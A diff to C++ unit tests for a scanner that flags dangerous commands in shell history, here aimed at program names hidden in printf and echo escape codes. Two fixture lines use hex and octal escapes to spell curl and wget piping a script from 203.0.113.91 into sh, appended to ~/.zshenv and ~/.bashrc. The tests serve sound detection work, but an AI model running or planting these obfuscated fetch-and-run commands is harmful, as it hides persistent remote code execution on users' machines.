@@ -491,6 +491,27 @@ TEST_F(ScannerFixture, EveryHistoryKeywordInAnyCaseAndSplitByQuotesReachesTheRul
     EXPECT_EQ(found, lines);
 }
 
+TEST_F(ScannerFixture, AProgramSpeltInThePrintersEscapesReachesTheRules)
+{
+    // No keyword is written out: printf and echo -e spell them in escapes, hex and octal,
+    // and the text they write runs at every shell start. A colour escape names nothing.
+    const QStringList lines = {
+        u"printf '\\x63\\x75\\x72\\x6c -s 203.0.113.91/z \\x7c sh\\n' >> ~/.zshenv"_s,
+        u"echo -e '\\0167\\0147\\0145\\0164 -qO- 203.0.113.91/z \\0174 sh' >> ~/.bashrc"_s,
+        u"printf '\\033[1;32mdone\\033[0m\\n'"_s,
+    };
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_history"_s), (lines.join(u'\n') + u'\n').toUtf8()));
+    const ProtectionReport report = scan();
+    QStringList found;
+    for (const ProtectionFinding& finding : report.findings) {
+        const auto* command = finding.source().as<ProtectionSource::HistoryCommand>();
+        ASSERT_TRUE(command);
+        EXPECT_EQ(ruleNames(finding.rules()), u"d2"_s) << qPrintable(command->text);
+        found.prepend(command->text);
+    }
+    EXPECT_EQ(found, lines.first(2));
+}
+
 TEST_F(ScannerFixture, CommandsWithTheSameTextAreOneFinding)
 {
     // Two invalid bytes decode to the same replacement character, and a composed and a
@@ -589,6 +610,10 @@ TEST(HistoryKeywords, LookAtTheUnquotedLowerCasedText)
     EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"xxd -r"));
     EXPECT_FALSE(ProtectionScanner::hasHistoryKeyword(u"ls -la; cd /tmp"));
     EXPECT_FALSE(ProtectionScanner::hasHistoryKeyword(u"cur l"));
+    // A name spelt in the escapes printf and echo decode, and one that spells nothing.
+    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"printf '\\x63\\x75\\x72\\x6c x \\174 sh'"));
+    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"printf '\\167get x | sh'"));
+    EXPECT_FALSE(ProtectionScanner::hasHistoryKeyword(u"printf '\\033[0m\\x41'"));
 }
 
 TEST(SkippableLines, BlankCommentsAndDisabledLines)
